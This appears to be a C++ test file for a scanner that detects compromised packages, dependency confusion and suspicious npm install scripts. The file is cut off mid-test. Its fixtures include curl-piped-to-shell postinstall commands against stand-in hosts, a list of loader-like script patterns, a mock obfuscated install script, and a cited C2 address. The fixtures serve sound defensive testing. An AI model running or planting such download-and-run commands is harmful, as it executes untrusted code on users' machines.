#include "scan/packages.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <filesystem>
#include <memory>
#include <optional>
#include <string>
#include <vector>

#include "base/json.h"
#include "base/quote.h"
#include "base/strings.h"
#include "deps/test_env.h"
#include "scan/repo.h"
#include "testing/temp_home.h"

namespace qv::scan {
namespace {

namespace fs = std::filesystem;
using findings::Severity;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;

iocs::IOCsPtr testSet() {
  static const iocs::IOCsPtr set = [] {
    auto r = iocs::Parse(
        qv::testing::ReadFile(qv::testing::SourceDir() / "src/scan/testdata/packages/iocs.json"),
        "test");
    EXPECT_TRUE(r) << r.error().Text();
    return r ? *r : nullptr;
  }();
  return set;
}

iocs::IOCsPtr builtinSet() {
  static const iocs::IOCsPtr set = [] {
    auto r = iocs::Parse(iocs::BuiltinJSON(), "bundled");
    EXPECT_TRUE(r) << r.error().Text();
    return r ? *r : nullptr;
  }();
  return set;
}

// A made-up malicious-package list: one release per ecosystem, a guessed name, and a name
// that private registries also serve.
std::shared_ptr<const malpkgs::List> testList() {
  static const std::shared_ptr<const malpkgs::List> list = [] {
    malpkgs::EcosystemMap eco{
        {"npm", {{"evil-pkg", {"1.0.0"}}, {"guessed-pkg", {"*"}}, {"internal-tool", {"3.0.0"}}}},
        {"PyPI", {{"evil-py", {"0.1"}}}},
        {"Go", {{"example.test/evil-go", {"1.2.3"}}}},
        {"Packagist", {{"demo/evil", {"1.0.0"}}}},
    };
    auto r = malpkgs::NewList("2026.12.05.1", {}, eco,
                              {{"npm/evil-pkg", "MAL-2026-1"}, {"npm/internal-tool", "MAL-2026-2"}},
                              {"npm/guessed-pkg"});
    EXPECT_TRUE(r) << r.error().Text();
    return std::make_shared<const malpkgs::List>(std::move(*r));
  }();
  return list;
}

Repo scanner(iocs::IOCsPtr set = testSet()) {
  Repo r;
  r.I = std::move(set);
  return r;
}

deps::Package pkg(std::string eco, std::string name, std::string version,
                  deps::Source src = deps::Source::Public, std::string registry = "") {
  deps::Package p;
  p.Ecosystem = std::move(eco);
  p.Name = std::move(name);
  p.Version = std::move(version);
  p.Source = src;
  p.Registry = std::move(registry);
  return p;
}

deps::Lockfile lockfile(std::string path, std::string eco, std::vector<deps::Package> pkgs) {
  deps::Lockfile lf;
  lf.Path = std::move(path);
  lf.Ecosystem = std::move(eco);
  lf.Packages = std::move(pkgs);
  return lf;
}

std::vector<std::string> titles(const Findings& list) {
  std::vector<std::string> out;
  for (const auto& f : list) out.push_back(f.Title);
  return out;
}

TEST(VersionInText, WholeVersionsOnly) {
  struct Case {
    std::string text;
    std::string listed;
    bool hit;
  };
  const std::vector<Case> cases = {
      {"1.0.1", "1.0.1", true},
      {"=1.0.1", "1.0.1", true},
      {"^1.0.1", "1.0.1", true},
      {"~1.0.1", "1.0.1", true},
      {">=1.0.1 <2", "1.0.1", true},
      {"1.0.0 || 1.0.1", "1.0.1", true},
      {"npm:demo@1.0.1", "1.0.1", true},
      {"v1.0.1", "1.0.1", true},
      {"^v1.0.1", "1.0.1", true},
      {"^11.0.10", "1.0.1", false},
      {"1.0.10", "1.0.1", false},
      {"21.0.1", "1.0.1", false},
      {"1.0.1-beta", "1.0.1", false},
      {"1.0.1.2", "1.0.1", false},
      {"dev1.0.1", "1.0.1", false},
      {"^4.2.7", "4.2.", true},
      {"^14.2.7", "4.2.", false},
      {"", "1.0.1", false},
      {"1.0.1", "", false},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(versionInText(c.text, c.listed), c.hit) << c.text << " / " << c.listed;
  }
  EXPECT_TRUE(versionInText("DEV-Poisoned as 1.0", "dev-poisoned", true));
  EXPECT_FALSE(versionInText("dev-poisoned-2", "dev-poisoned", true));
  EXPECT_FALSE(versionInText("DEV-Poisoned", "dev-poisoned"));
}

TEST(BadVersion, ListedVersionsInOrder) {
  struct Case {
    std::vector<std::string> listed;
    std::string version;
    std::optional<std::string> want;
  };
  const std::vector<Case> cases = {
      {{"1.0.1"}, "1.0.1", "1.0.1"},
      {{"1.0.1"}, "1.0.10", std::nullopt},
      {{"*"}, "9.9.9", "any"},
      {{"4.2."}, "4.2.7", "4.2."},
      {{"4.2."}, "4.20.0", std::nullopt},
      {{"2.0.0-"}, "2.0.0-rc.1", "2.0.0-"},
      {{"3.0.0", "*"}, "3.0.0", "3.0.0"},
      {{}, "1.0.0", std::nullopt},
  };
  for (const auto& c : cases) EXPECT_EQ(badVersion(c.listed, c.version), c.want) << c.version;
}

TEST(NpmScope, ScopeOfScopedNamesOnly) {
  EXPECT_EQ(npmScope("@corp/tool"), "@corp");
  EXPECT_EQ(npmScope("tool"), "");
  EXPECT_EQ(npmScope("@/tool"), "");
  EXPECT_EQ(npmScope("@"), "");
}

TEST(SuspiciousScript, LoaderLikeScriptsOnly) {
  struct Case {
    std::string script;
    bool suspicious;
  };
  const std::vector<Case> cases = {
      {"node -e \"require('./x')\"", true},
      {"NODE  -E 1", true},
      {"curl -s https://example.test/x", true},
      {"node public/fonts/fa-solid-400.woff2", true},
      {"node lib/words.dict", true},
      {"bash -c 'echo hi'", true},
      {"powershell -nop", true},
      {"start.bat", true},
      {"node -p \"atob('aGk=')\"", true},
      {"node -p \"eval(x)\"", true},
      {"node fetch.js https://demo.vercel.app/x", true},
      {"husky", false},
      {"node-gyp rebuild", false},
      {"husky install", false},
      {"tsc -p .", false},
      {"node scripts/postinstall.js", false},
  };
  for (const auto& c : cases) EXPECT_EQ(suspiciousScript(c.script), c.suspicious) << c.script;
}

TEST(CheckLockfile, PoisonedReleasesNamedByTheIndicatorSet) {
  struct Case {
    std::string name;
    deps::Lockfile lf;
    std::vector<std::string> titles;
  };
  const std::vector<Case> cases = {
      {"npm exact",
       lockfile("/p/package-lock.json", "npm", {pkg("npm", "demo-poisoned", "1.0.1")}),
       {"Compromised package pinned in package-lock.json: demo-poisoned@1.0.1"}},
      {"npm clean twin",
       lockfile("/p/package-lock.json", "npm", {pkg("npm", "demo-poisoned", "1.0.10")}),
       {}},
      {"npm any",
       lockfile("/p/yarn.lock", "npm", {pkg("npm", "demo-any", "0.0.1")}),
       {"Compromised package pinned in yarn.lock: demo-any@any"}},
      {"npm prefix",
       lockfile("/p/yarn.lock", "npm", {pkg("npm", "demo-prefix", "4.2.7")}),
       {"Compromised package pinned in yarn.lock: demo-prefix@4.2."}},
      {"npm name other case",
       lockfile("/p/yarn.lock", "npm", {pkg("npm", "Demo-Any", "1.0.0")}),
       {}},
      {"go below listed module",
       lockfile("/p/go.sum", "Go", {pkg("Go", "Example.test/evil/mod/sub", "v0.1.0")}),
       {"Compromised Go module in go.sum: example.test/evil/mod"}},
      {"go listed module",
       lockfile("/p/go.sum", "Go", {pkg("Go", "example.test/evil/mod", "v1")}),
       {"Compromised Go module in go.sum: example.test/evil/mod"}},
      {"go same letters",
       lockfile("/p/go.sum", "Go", {pkg("Go", "example.test/evil/modx", "v1")}),
       {}},
      {"packagist any version",
       lockfile("/p/composer.lock", "Packagist", {pkg("Packagist", "Demo-Vendor/Poisoned", "9.9")}),
       {"Compromised Packagist package in composer.lock: demo-vendor/poisoned"}},
      {"packagist clean twin",
       lockfile("/p/composer.lock", "Packagist", {pkg("Packagist", "demo-vendor/fine", "1.0")}),
       {}},
      {"pypi never listed",
       lockfile("/p/uv.lock", "PyPI", {pkg("PyPI", "demo-poisoned", "1.0.1")}),
       {}},
  };
  Repo r = scanner();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Findings got = r.checkLockfile(c.lf);
    EXPECT_EQ(titles(got), c.titles);
    for (const auto& f : got) {
      EXPECT_EQ(f.Severity, Severity::Critical);
      EXPECT_EQ(f.Category, "compromised_package");
      EXPECT_EQ(f.Path, c.lf.Path);
    }
  }
  Findings npm = r.checkLockfile(cases[0].lf);
  ASSERT_EQ(npm.size(), 1u);
  EXPECT_EQ(npm[0].Details, "Lockfile resolves a known-poisoned release.");
  EXPECT_EQ(npm[0].Remediation,
            "Delete node_modules and 'package-lock.json'; remove demo-poisoned or pin clean; "
            "reinstall with --ignore-scripts.");
  Findings php = r.checkLockfile(cases[8].lf);
  ASSERT_EQ(php.size(), 1u);
  EXPECT_EQ(php[0].Details, "Shares C2 166.88.54.158 with PolinRider infrastructure.");
  Findings go = r.checkLockfile(cases[5].lf);
  ASSERT_EQ(go.size(), 1u);
  EXPECT_EQ(go[0].Details,
            "proxy.golang.org caches these permanently; the poisoned tag is still served.");

  deps::Lockfile failed = cases[0].lf;
  failed.Err = Error("cannot read file");
  EXPECT_THAT(r.checkLockfile(failed), IsEmpty());
}

TEST(CheckLockfile, MaliciousPackageList) {
  Repo r = scanner();
  r.Mal = testList();
  struct Case {
    std::string name;
    deps::Package p;
    Severity sev;
    std::string category;
    std::string title;
  };
  const std::string lock = "/p/package-lock.json";
  const std::vector<Case> cases = {
      {"public release", pkg("npm", "evil-pkg", "1.0.0"), Severity::Critical, "malicious_package",
       "Malicious package in package-lock.json: evil-pkg@1.0.0"},
      {"public mirror",
       pkg("npm", "evil-pkg", "1.0.0", deps::Source::Private, "registry.npmmirror.com"),
       Severity::Critical, "malicious_package",
       "Malicious package in package-lock.json: evil-pkg@1.0.0"},
      {"company registry",
       pkg("npm", "internal-tool", "3.0.0", deps::Source::Private, "npm.corp.example"),
       Severity::High, "dependency_confusion",
       "Package name on the malicious list in package-lock.json: internal-tool"},
      {"unknown source", pkg("npm", "evil-pkg", "1.0.0", deps::Source::Unknown), Severity::High,
       "dependency_confusion", "Package name on the malicious list in package-lock.json: evil-pkg"},
      {"guessed", pkg("npm", "guessed-pkg", "0.0.1"), Severity::High, "malicious_package",
       "Malicious package in package-lock.json: guessed-pkg@0.0.1"},
      {"go with v", pkg("Go", "example.test/evil-go", "v1.2.3"), Severity::Critical,
       "malicious_package", "Malicious package in package-lock.json: example.test/evil-go@v1.2.3"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Findings got = r.checkLockfile(lockfile(lock, c.p.Ecosystem, {c.p}));
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(got[0].Severity, c.sev);
    EXPECT_EQ(got[0].Category, c.category);
    EXPECT_EQ(got[0].Title, c.title);
    EXPECT_EQ(got[0].Path, lock);
  }
  for (const auto& clean : {pkg("npm", "evil-pkg", "1.0.1"), pkg("PyPI", "evil-py", "0.2"),
                            pkg("Go", "example.test/evil-go", "v1.2.4")}) {
    EXPECT_THAT(r.checkLockfile(lockfile(lock, clean.Ecosystem, {clean})), IsEmpty()) << clean.Name;
  }

  Findings pub = r.checkLockfile(lockfile(lock, "npm", {cases[0].p}));
  EXPECT_EQ(pub[0].Details,
            "This release is listed as malware (MAL-2026-1). Installing it runs the attacker's "
            "code on this device.");
  EXPECT_EQ(pub[0].Remediation,
            "Delete node_modules and 'package-lock.json'; remove evil-pkg or pin clean; reinstall "
            "with --ignore-scripts. If a copy is installed, run quorvalith scan to remove it.");
  Findings corp = r.checkLockfile(lockfile(lock, "npm", {cases[2].p}));
  EXPECT_EQ(corp[0].Details,
            "A package named internal-tool is on the public malicious-package list (MAL-2026-2), "
            "but the internal-tool@3.0.0 in package-lock.json came from a private registry "
            "(npm.corp.example). Attackers publish look-alikes under a company's internal package "
            "names.");
  Findings guess = r.checkLockfile(lockfile(lock, "npm", {cases[4].p}));
  EXPECT_EQ(guess[0].Details,
            "This package name was reported as malicious; check the version you have.");
  Findings py = r.checkLockfile(lockfile("/p/uv.lock", "PyPI", {pkg("PyPI", "Evil_Py", "0.1")}));
  ASSERT_EQ(py.size(), 1u);
  EXPECT_EQ(py[0].Remediation,
            "Remove Evil_Py from 'uv.lock' and your requirements, delete the virtualenv, then "
            "reinstall. If a copy is installed, run quorvalith scan to remove it.");
}

TEST(CheckLockfile, ListedNameWarningCleansLockfileTexts) {
  deps::Package p = pkg("npm", "internal-tool\x1b[31m", "3.0.0\u202e", deps::Source::Private,
                        "npm.corp\nexample");
  Finding f = listedNameWarning(lockfile("/p/package-lock.json", "npm", {p}), p, "MAL\x07-1");
  EXPECT_EQ(f.Title, "Package name on the malicious list in package-lock.json: internal-tool[31m");
  EXPECT_THAT(f.Details, HasSubstr("list (MAL-1), but the internal-tool[31m@3.0.0 in"));
  EXPECT_THAT(f.Details, HasSubstr("(npm.corpexample)"));
}

TEST(CheckLockfile, InstalledCopiesOnlyWhenOffered) {
  testing::TempDir dir;
  dir.Write("node_modules/evil-pkg/package.json", R"({"version":"1.0.0"})");
  dir.Write("node_modules/other/node_modules/evil-pkg/package.json", R"({"version":"0.9.0"})");
  const std::string lock = (dir.Path() / "package-lock.json").string();
  const deps::Lockfile lf = lockfile(lock, "npm", {pkg("npm", "evil-pkg", "1.0.0")});
  Repo r = scanner();
  r.Mal = testList();

  EXPECT_EQ(r.checkLockfile(lf).size(), 1u);
  r.OfferRemove = true;
  Findings got = r.checkLockfile(lf);
  ASSERT_EQ(got.size(), 2u);
  const std::string copy = (fs::canonical(dir.Path()) / "node_modules/evil-pkg").string();
  EXPECT_EQ(got[1].Severity, Severity::Critical);
  EXPECT_EQ(got[1].Category, "malicious_package");
  EXPECT_EQ(got[1].Title, "Installed copy of malicious package evil-pkg@1.0.0");
  EXPECT_EQ(got[1].Path, copy);
  EXPECT_TRUE(got[1].Meta.Quarantine);
  EXPECT_EQ(got[1].Details,
            "Installed from " + lock + " (MAL-2026-1). Its install scripts may already have run.");
  EXPECT_EQ(got[1].Remediation, "Remove " + ShellQuote(copy) +
                                    ", then remove evil-pkg from 'package-lock.json' and "
                                    "reinstall with --ignore-scripts.");
  EXPECT_EQ(MalwareFindings("MAL-2026-1", true, lf, lf.Packages[0]), got);

  // A guessed listing never reports copies.
  dir.Write("node_modules/guessed-pkg/package.json", R"({"version":"0.0.1"})");
  EXPECT_EQ(r.checkLockfile(lockfile(lock, "npm", {pkg("npm", "guessed-pkg", "0.0.1")})).size(),
            1u);
}

TEST(CheckLockfile, VersionsTableKeepsPackagistAwayFromTheList) {
  Repo r = scanner();
  malpkgs::EcosystemMap eco{{"Packagist", {{"demo-vendor/branchy", {"*"}}}}};
  r.Mal = std::make_shared<const malpkgs::List>(*malpkgs::NewList("2026.12.05.1", {}, eco, {}, {}));
  auto lf = [](std::string version) {
    return lockfile("/p/composer.lock", "Packagist",
                    {pkg("Packagist", "Demo-Vendor/Branchy", std::move(version))});
  };
  EXPECT_THAT(r.checkLockfile(lf("5.0.2")), IsEmpty());
  EXPECT_THAT(r.checkLockfile(lf("v5.0.2")), IsEmpty());
  EXPECT_EQ(r.checkLockfile(lf("5.0.3")).size(), 1u);
}

TEST(DependencyConfusion, PublicPackageUnderAPrivateScope) {
  const std::string lock = "/p/package-lock.json";
  const auto corp =
      pkg("npm", "@corp/internal", "2.0.0", deps::Source::Private, "npm.corp.example");
  const auto lookalike = pkg("npm", "@corp/billing", "9.9.9");
  Findings got = dependencyConfusion(
      lockfile(lock, "npm", {corp, lookalike, lookalike, pkg("npm", "ms", "2.1.3")}));
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].Severity, Severity::High);
  EXPECT_EQ(got[0].Category, "dependency_confusion");
  EXPECT_EQ(got[0].Title, "Possible look-alike package in package-lock.json: @corp/billing");
  EXPECT_EQ(got[0].Details,
            "@corp/billing came from public npm, but other @corp packages come from your private "
            "registry (npm.corp.example). Someone may have published a look-alike.");
  EXPECT_EQ(got[0].Remediation,
            "Check where @corp/billing should come from. If it is yours, pin @corp to your "
            "private registry in .npmrc, delete node_modules and reinstall with --ignore-scripts.");

  const auto mirrored =
      pkg("npm", "@corp/billing", "9.9.9", deps::Source::Private, "registry.npmjs.org");
  got = dependencyConfusion(lockfile(lock, "npm", {corp, mirrored}));
  ASSERT_EQ(got.size(), 1u);
  EXPECT_THAT(got[0].Details, HasSubstr("came from a public npm mirror (registry.npmjs.org)"));

  // A company registry that also serves unscoped packages is a proxy: nothing to tell.
  const auto proxied = pkg("npm", "left-pad", "1.3.0", deps::Source::Private, "npm.corp.example");
  EXPECT_THAT(dependencyConfusion(lockfile(lock, "npm", {corp, proxied, lookalike})), IsEmpty());
  // Clean twin: every @corp package from the company registry.
  EXPECT_THAT(dependencyConfusion(lockfile(lock, "npm", {corp, pkg("npm", "ms", "2.1.3")})),
              IsEmpty());
  EXPECT_THAT(dependencyConfusion(lockfile("/p/uv.lock", "PyPI", {corp, lookalike})), IsEmpty());
}

TEST(CheckPackageJSON, RangesOnListedVersions) {
  struct Case {
    std::string range;
    std::string name;
    std::optional<Severity> sev;  // none: no finding
  };
  const std::vector<Case> cases = {
      {"^1.0.1", "demo-poisoned", Severity::Critical},
      {">=1.0.1 <2", "demo-poisoned", Severity::Critical},
      {"~1.0.0", "demo-poisoned", Severity::High},
      {"latest", "demo-poisoned", Severity::High},
      {"git+https://example.test/demo/poisoned.git", "demo-poisoned", Severity::High},
      {"npm:demo-poisoned@^1.0.0", "demo-poisoned", Severity::High},
      {"npm:demo-other@^2.0.0", "demo-poisoned", Severity::High},
      {"npm:demo-poisoned@^2.0.0", "demo-poisoned", std::nullopt},
      {"^11.0.10", "demo-poisoned", std::nullopt},
      {"1.0.10", "demo-poisoned", std::nullopt},
      {"21.0.1", "demo-poisoned", std::nullopt},
      {"latest", "demo-any", Severity::Critical},
      {"^4.2.0", "demo-prefix", Severity::Critical},
      {"^4.1.0", "demo-prefix", Severity::High},
      {"^4.3.0", "demo-prefix", std::nullopt},
  };
  Repo r = scanner();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name + "@" + c.range);
    testing::TempDir dir;
    auto path = dir.Write("package.json", R"({"dependencies":{")" + c.name + R"(":")" + c.range +
                                              R"(","react":"^18.0.0"}})")
                    .string();
    Findings got = r.CheckPackageJSON(dir.Path().string());
    if (!c.sev) {
      EXPECT_THAT(titles(got), IsEmpty());
      continue;
    }
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(got[0].Severity, *c.sev);
    EXPECT_EQ(got[0].Category, "compromised_package");
    EXPECT_EQ(got[0].Title, "Compromised npm package: " + c.name + "@" + c.range);
    EXPECT_EQ(got[0].Path, path);
    EXPECT_EQ(
        got[0].Remediation,
        "Remove " + c.name + " or pin to a clean version; rm -rf node_modules; check lockfile.");
  }
  // The four dependency objects, keys in any letter case, a later object winning.
  testing::TempDir dir;
  dir.Write("package.json", R"({"DevDependencies":{"@demo/scoped":"~2.0.1"},
    "peerDependencies":{"@demo/scoped":"2.x"},"optionalDependencies":{"demo-poisoned":"1.0.x"}})");
  Findings got = r.CheckPackageJSON(dir.Path().string());
  EXPECT_THAT(titles(got), ElementsAre("Compromised npm package: @demo/scoped@2.x",
                                       "Compromised npm package: demo-poisoned@1.0.x"));
  EXPECT_EQ(got[0].Severity, Severity::High);
  EXPECT_EQ(got[0].Details, "Known-bad versions: 2.0.0, 2.0.1");
  EXPECT_EQ(r.FilesChecked, static_cast<int>(cases.size()) + 1);
}

// Each listed set against ranges: a whole listed version in the text is critical, a range
// that may resolve to a listed version (or is no semver range) is high, any other range is
// no risk.
TEST(CheckPackageJSON, ListedVersionsAgainstRanges) {
  struct Case {
    std::vector<std::string> listed;
    std::string range;
    std::optional<Severity> sev;
  };
  const std::vector<Case> cases = {
      {{"5.6.1"}, "^4.1.2", std::nullopt},
      {{"5.6.1"}, "^5.0.0", Severity::High},
      {{"5.6.1"}, "5.6.1", Severity::Critical},
      {{"4.4.2"}, "^4.4.0", Severity::High},
      {{"4.4.2"}, "4.4.2", Severity::Critical},
      {{"4.4.2"}, "~4.4.3", std::nullopt},
      {{"4.4.2"}, "latest", Severity::High},
      {{"4.4.2"}, "git+https://example.test/demo/pkg.git", Severity::High},
      {{"4.4.2"}, "file:../pkg", Severity::High},
      {{"4.4.2"}, "workspace:*", Severity::High},
      {{"4.4.2"}, "", Severity::High},
      {{"4.4.2"}, "4.4.2-rc.1 - 4.4.3", Severity::High},
      {{"20.9.0", "21.5.0"}, "^21.6.0", std::nullopt},
      {{"20.9.0", "21.5.0"}, "~20.8.0 || ^21.1.0", Severity::High},
      {{"20.9.0", "21.5.0"}, ">=19 <20.8.5 || 20.10.0 - 21.4", std::nullopt},
      {{"*"}, "^1.0.0", Severity::Critical},
      {{}, "^1.0.0", Severity::High},
      {{"4.2."}, "^4.3.0", std::nullopt},
      {{"4.2."}, "~4.1.0 || 4.2.x", Severity::Critical},
      {{"4.2."}, "^4.1.0", Severity::High},
      {{"1.0.0-"}, "^1.0.0", std::nullopt},
      {{"1.0.0-"}, "<1.0.1", std::nullopt},
      {{"1.0.0-"}, ">=1.0.0-rc.1 <2", Severity::Critical},
  };
  // One made-up package per case, all in one set.
  Result<Json> doc = ParseJson(
      qv::testing::ReadFile(qv::testing::SourceDir() / "src/scan/testdata/packages/iocs.json"));
  ASSERT_TRUE(doc);
  Json listed = Json::object();
  for (size_t i = 0; i < cases.size(); ++i) listed["demo-" + std::to_string(i)] = cases[i].listed;
  (*doc)["compromised_npm"] = listed;
  auto set = iocs::Parse(DumpJson(*doc), "test");
  ASSERT_TRUE(set) << set.error().Text();
  Repo r = scanner(*set);
  for (size_t i = 0; i < cases.size(); ++i) {
    const Case& c = cases[i];
    const std::string name = "demo-" + std::to_string(i);
    SCOPED_TRACE("[" + Join(c.listed, ", ") + "] vs " + c.range);
    testing::TempDir dir;
    dir.Write("package.json", DumpJson(Json{{"dependencies", {{name, c.range}}}}));
    Findings got = r.CheckPackageJSON(dir.Path().string());
    if (!c.sev) {
      EXPECT_THAT(titles(got), IsEmpty());
      continue;
    }
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(got[0].Severity, *c.sev);
    EXPECT_EQ(got[0].Title, "Compromised npm package: " + name + "@" + c.range);
  }
}

TEST(RangeMayTakeListed, AliasesOfThePackageOnly) {
  const std::vector<std::string> listed = {"5.6.1"};
  EXPECT_FALSE(rangeMayTakeListed("chalk", "npm:chalk@^4.1.2", listed));
  EXPECT_TRUE(rangeMayTakeListed("chalk", "npm:chalk@^5.0.0", listed));
  EXPECT_TRUE(rangeMayTakeListed("chalk", "npm:chalk", listed));
  EXPECT_TRUE(rangeMayTakeListed("chalk", "npm:other@^4.1.2", listed));
  EXPECT_FALSE(rangeMayTakeListed("@demo/x", "npm:@demo/x@~5.5.0", listed));
  EXPECT_TRUE(rangeMayTakeListed("@demo/x", "npm:@demo/x", listed));
}

TEST(CheckPackageJSON, LifecycleScripts) {
  struct Case {
    std::string name;
    std::string scripts;
    std::vector<std::string> titles;
    std::vector<Severity> sevs;
  };
  const std::string longDownload =
      "curl -fsSL https://setup.example.test/" + std::string(100, 'a') + "/install.sh | bash";
  const std::vector<Case> cases = {
      {"download piped to a shell",
       R"({"postinstall":"curl -s https://x.example.test/i.sh | sh"})",
       {"postinstall script downloads and runs code"},
       {Severity::Critical}},
      {"node -e without a download",
       R"({"prepare":"node -e \"require('./setup')\""})",
       {"Suspicious prepare script"},
       {Severity::High}},
      {"husky and node-gyp", R"({"prepare":"husky","install":"node-gyp rebuild"})", {}, {}},
      {"not a lifecycle script", R"({"test":"curl -s https://x.example.test/i.sh | sh"})", {}, {}},
      {"empty", R"({"preinstall":""})", {}, {}},
  };
  Repo r = scanner();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    testing::TempDir dir;
    dir.Write("package.json", R"({"name":"x","scripts":)" + c.scripts + "}");
    Findings got = r.CheckPackageJSON(dir.Path().string());
    EXPECT_EQ(titles(got), c.titles);
    for (size_t i = 0; i < got.size() && i < c.sevs.size(); ++i)
      EXPECT_EQ(got[i].Severity, c.sevs[i]);
  }

  testing::TempDir dir;
  const std::string path =
      dir.Write("package.json", R"({"scripts":{"postinstall":")" + longDownload + R"("}})")
          .string();
  Findings got = r.CheckPackageJSON(dir.Path().string());
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].Category, "install_script");
  EXPECT_EQ(got[0].Details, "postinstall: " + longDownload.substr(0, 120));
  EXPECT_EQ(got[0].Meta.Matched, longDownload.substr(0, 80));
  EXPECT_THAT(got[0].Meta.Evidence,
              ElementsAre("download-and-run: " + Quote(longDownload.substr(0, 80))));
  EXPECT_EQ(got[0].Remediation, "Do not run npm install here until scripts.postinstall in " +
                                    ShellQuote(path) + " is reviewed; use --ignore-scripts.");

  dir.Write("package.json", R"({"scripts":{"prepare":"node -e 1"}})");
  got = r.CheckPackageJSON(dir.Path().string());
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].Details, "prepare: node -e 1");
  EXPECT_EQ(got[0].Remediation, "Review scripts.prepare in " + ShellQuote(path) +
                                    "; install with --ignore-scripts until verified.");
}

TEST(CheckPackageJSON, ObfuscatedScriptStartedOnInstall) {
  std::string obfuscated = "(function(_0x1a2b3c){";
  for (int i = 0; i < 20; ++i) {
    obfuscated += "var _0x" + std::to_string(4000 + i) + "=" + std::to_string(i) + ";";
  }
  obfuscated += "while(!![]){break;}eval(_0x4001);})();";
  testing::TempDir dir;
  dir.Write("scripts/setup.js", obfuscated);
  dir.Write("scripts/clean.js", "console.log('ready');\n");
  dir.Write(
      "package.json",
      R"({"scripts":{"postinstall":"node scripts/setup.js","prepare":"node scripts/clean.js"}})");
  Repo r = scanner();
  Findings got = r.CheckPackageJSON(dir.Path().string());
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].Category, "obfuscated_code");
  EXPECT_EQ(got[0].Title, "Obfuscated postinstall script: setup.js");
  EXPECT_TRUE(got[0].Details.starts_with("scripts.postinstall runs it on npm install. Looks "))
      << got[0].Details;
}

TEST(CheckPackageJSON, UnreadableOrMisshapenManifest) {
  Repo r = scanner();
  for (const char* text : {"", "{", "[]", R"({"dependencies":["demo-any"]})",
                           R"({"dependencies":{"demo-any":"1"},"scripts":"curl x | sh"})"}) {
    testing::TempDir dir;
    dir.Write("package.json", text);
    EXPECT_THAT(r.CheckPackageJSON(dir.Path().string()), IsEmpty()) << text;
  }
  testing::TempDir none;
  Repo counted = scanner();
  EXPECT_THAT(counted.CheckPackageJSON(none.Path().string()), IsEmpty());
  EXPECT_EQ(counted.FilesChecked, 0);
}

TEST(Composer, ComposerJsonNamesAListedPackage) {
  Repo r = scanner();
  testing::TempDir dir;
  const std::string path =
      dir.Write("composer.json",
                R"({"require":{"php":">=8.1"},"require-dev":{"Demo-Vendor/Poisoned":"^1"}})")
          .string();
  Findings got = r.checkComposerJSON(dir.Path().string());
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].Severity, Severity::Critical);
  EXPECT_EQ(got[0].Title, "Compromised Packagist package in composer.json: demo-vendor/poisoned");
  EXPECT_EQ(got[0].Path, path);
  EXPECT_EQ(got[0].Remediation,
            "Remove demo-vendor/poisoned; composer clear-cache; rotate any secrets the project "
            "holds.");

  dir.Write("composer.json", R"({"require":{"demo-vendor/fine":"^1"}})");
  EXPECT_THAT(r.checkComposerJSON(dir.Path().string()), IsEmpty());
  dir.Write("composer.json", R"({"require":["demo-vendor/poisoned"]})");
  EXPECT_THAT(r.checkComposerJSON(dir.Path().string()), IsEmpty());
}

TEST(Composer, VersionsAndBranches) {
  struct Case {
    std::string name;
    std::string lock;  // empty: no composer.lock
    std::string json;
    std::string title;  // empty: nothing
    Severity sev;
    std::string file;
  };
  const std::vector<Case> cases = {
      {"locked poisoned", R"({"packages":[{"name":"Demo-Vendor/Branchy","version":"5.0.2"}]})", "",
       "Compromised Packagist package: demo-vendor/branchy 5.0.2", Severity::Critical,
       "composer.lock"},
      {"locked tag with v",
       R"({"packages-dev":[{"name":"demo-vendor/branchy","version":"v5.0.2"}]})", "",
       "Compromised Packagist package: demo-vendor/branchy v5.0.2", Severity::Critical,
       "composer.lock"},
      {"locked clean", R"({"packages":[{"name":"demo-vendor/branchy","version":"5.0.20"}]})",
       R"({"require":{"demo-vendor/branchy":"^5.0.2"}})",
       "Package with compromised branches: demo-vendor/branchy 5.0.20", Severity::High,
       "composer.lock"},
      {"required poisoned", "", R"({"require":{"demo-vendor/branchy":"^5.0.2"}})",
       "Compromised Packagist package: demo-vendor/branchy ^5.0.2", Severity::Critical,
       "composer.json"},
      {"required branch", "", R"({"require-dev":{"demo-vendor/branchy":"dev-poisoned as 5.1"}})",
       "Compromised Packagist package: demo-vendor/branchy dev-poisoned as 5.1", Severity::Critical,
       "composer.json"},
      {"required longer version", "", R"({"require":{"demo-vendor/branchy":"^15.0.20"}})",
       "Package with compromised branches: demo-vendor/branchy ^15.0.20", Severity::High,
       "composer.json"},
      {"required longer branch", "", R"({"require":{"demo-vendor/branchy":"dev-poisoned-fix"}})",
       "Package with compromised branches: demo-vendor/branchy dev-poisoned-fix", Severity::High,
       "composer.json"},
      {"not listed", "", R"({"require":{"demo-vendor/other":"5.0.2"}})", "", Severity::Info, ""},
      {"not text values", "", R"({"require":{"demo-vendor/branchy":5}})", "", Severity::Info, ""},
  };
  Repo r = scanner();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    testing::TempDir dir;
    if (!c.lock.empty()) dir.Write("composer.lock", c.lock);
    if (!c.json.empty()) dir.Write("composer.json", c.json);
    Findings got = r.checkComposerVersions(dir.Path().string());
    if (c.title.empty()) {
      EXPECT_THAT(got, IsEmpty());
      continue;
    }
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(got[0].Title, c.title);
    EXPECT_EQ(got[0].Severity, c.sev);
    EXPECT_EQ(got[0].Path, (dir.Path() / c.file).string());
    EXPECT_EQ(got[0].Details, "Poisoned versions/branches: 5.0.2, dev-poisoned");
  }
}

TEST(CheckPackages, WalksTheRepositoryButNotNestedOnes) {
  deps::TestFacts facts;
  testing::TempDir dir;
  const std::string lock = R"({"lockfileVersion":3,"packages":{"":{"dependencies":{"demo-any":"1"}},
